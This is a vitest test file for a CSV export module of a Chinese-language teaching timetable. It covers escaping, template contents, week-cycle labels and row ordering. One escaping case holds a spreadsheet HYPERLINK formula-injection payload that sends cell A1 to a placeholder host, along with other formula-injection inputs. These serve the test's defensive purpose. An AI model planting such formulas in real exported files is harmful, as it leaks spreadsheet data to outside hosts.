import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { db, demoData, setDb } from '../model/document';
import type { Lesson } from '../model/types';
import { EVERY_WEEK as every } from '../testing/builders';
import { memoryStorage } from '../testing/fuzz';
import {
  csvEscape,
  currentTimetableRows,
  cycleCsvText,
  kindCsvName,
  scheduleCsvText,
  TEMPLATE_DUTY_ROWS,
  TEMPLATE_STD_ROWS,
} from './scheduleCsv';

let store: ReturnType<typeof memoryStorage>;
beforeEach(() => {
  store = memoryStorage();
  store.install();
  // Replaces whatever lessons an earlier test stored; the empty-timetable check depends on it.
  setDb(demoData());
});
afterEach(() => store.remove());

/**
 * Counts UTF-8 bytes, not characters: each Chinese character here takes three, and so does the
 * byte-order mark.
 */
const bytes = (text: string) => new TextEncoder().encode(text).length;
const HEADER_LINE = '星期,节次,开始时间,结束时间,课程/任务,班级,地点,类型,周期,轮换起始日\r\n';

describe('csvEscape', () => {
  it.each([
    ['plain', 'plain'],
    [3, '3'],
    [undefined, ''],
    [null, ''],
    ['a,b', '"a,b"'],
    ['say "hi"', '"say ""hi"""'],
    ['two\nlines', '"two\nlines"'],
    ['cr\r', '"cr\r"'],
    ['semi;colon', 'semi;colon'],
    ['=1+1', "'=1+1"],
    ['+86', "'+86"],
    ['-3', "'-3"],
    ['@SUM(A1)', "'@SUM(A1)"],
    ['\tx', "'\tx"],
    ['\rx', '"\'\rx"'],
    ['=HYPERLINK("http://x.example/?q="&A1,"点我")', '"\'=HYPERLINK(""http://x.example/?q=""&A1,""点我"")"'],
    ["'=x", "''=x"],
    ["'x", "'x"],
    ['a=b', 'a=b'],
  ])('%j → %j', (value, want) => {
    expect(csvEscape(value)).toBe(want);
  });
});

describe('file text', () => {
  it('the templates are 221 and 250 bytes, BOM and CRLF included', () => {
    const std = scheduleCsvText(TEMPLATE_STD_ROWS);
    expect(bytes(std)).toBe(221);
    expect(bytes(scheduleCsvText(TEMPLATE_DUTY_ROWS))).toBe(250);
    expect(std).toBe(
      `\uFEFF${HEADER_LINE}周一,1,08:00,08:40,示例课程,示例班级,,课程,每周,\r\n周五,2,08:50,09:30,备课组教研,,,教研,每周,\r\n`,
    );
  });

  it('an empty timetable is the BOM and the header line', () => {
    expect(scheduleCsvText(currentTimetableRows(db))).toBe(`\uFEFF${HEADER_LINE}`);
  });
});

describe('cycle and kind texts', () => {
  // For length 2 only the first listed week decides, so [1, 2] reads as 单周. From length 50 the
  // length itself is left out and just the weeks are written.
  it.each([
    [undefined, '每周'],
    [{ len: 1, weeks: [1] }, '每周'],
    [{ len: 2, weeks: [1] }, '单周'],
    [{ len: 2, weeks: [1, 2] }, '单周'],
    [{ len: 2, weeks: [2] }, '双周'],
    [{ len: 4, weeks: [1, 3] }, '4周轮 · 第1/3周'],
    [{ len: 3, weeks: [2] }, '3周轮 · 第2周'],
    [{ len: 100, weeks: [3] }, '第3周'],
    [{ len: 50, weeks: [3, 5] }, '第3/5周'],
  ])('%j → %s', (cyc, want) => {
    expect(cycleCsvText(cyc)).toBe(want);
  });

  // A study task is named by its subject: 早读 or 早自习 anywhere in it gives 早读, anything else 看班.
  it.each([
    [{ kind: 'study', subject: '早读' }, '早读'],
    [{ kind: 'study', subject: '高一早自习' }, '早读'],
    [{ kind: 'study', subject: '自习看班' }, '看班'],
    [{ kind: 'deputy', subject: 'x' }, '班主任工作'],
    [{ subject: '语文' }, '课程'],
    [{ kind: 'meeting', subject: '会' }, '其他'],
  ])('%j → %s', (l, want) => {
    expect(kindCsvName(l as Lesson)).toBe(want);
  });
});

describe('rows of the current timetable', () => {
  it('Sunday first, each day in time order, effective times written out', () => {
    const doc = demoData();
    doc.weekly.mon = [
      { p: 3, subject: '数学', cls: '', room: '', kind: 'class', cyc: every },
      { p: 1, subject: '语文', cls: '高一(3)班', room: '301', kind: 'class', cyc: { len: 2, weeks: [2] } },
      { p: 0, subject: '待定', kind: 'other', cyc: every, tstart: '', tend: '' },
      { p: 0, subject: '到班', kind: 'head', cyc: every, tstart: '07:15' },
    ];
    doc.weekly.sun = [{ p: 2, subject: '补课, "周日"', cls: '', room: '', kind: 'class', cyc: every }];
    doc.weekly.sat = [
      {
        p: 6,
        subject: '教研',
        kind: 'research',
        cyc: { len: 3, weeks: [1], start: '2026-09-07' },
        tstart: '14:00',
        tend: '15:00',
      },
    ];
    setDb(doc);
    expect(currentTimetableRows(db)).toEqual([
      ['周日', '2', '08:50', '09:30', '补课, "周日"', '', '', '课程', '每周', ''],
      ['周一', '', '07:15', '', '到班', '', '', '班主任工作', '每周', ''],
      ['周一', '1', '08:00', '08:40', '语文', '高一(3)班', '301', '课程', '双周', ''],
      ['周一', '3', '10:10', '10:50', '数学', '', '', '课程', '每周', ''],
      ['周一', '', '', '', '待定', '', '', '其他', '每周', ''],
      ['周六', '6', '14:00', '15:00', '教研', '', '', '教研', '3周轮 · 第1周', '2026-09-07'],
    ]);
    expect(scheduleCsvText(currentTimetableRows(db)).split('\r\n')[1]).toBe(
      '周日,2,08:50,09:30,"补课, ""周日""",,,课程,每周,',
    );
  });
});
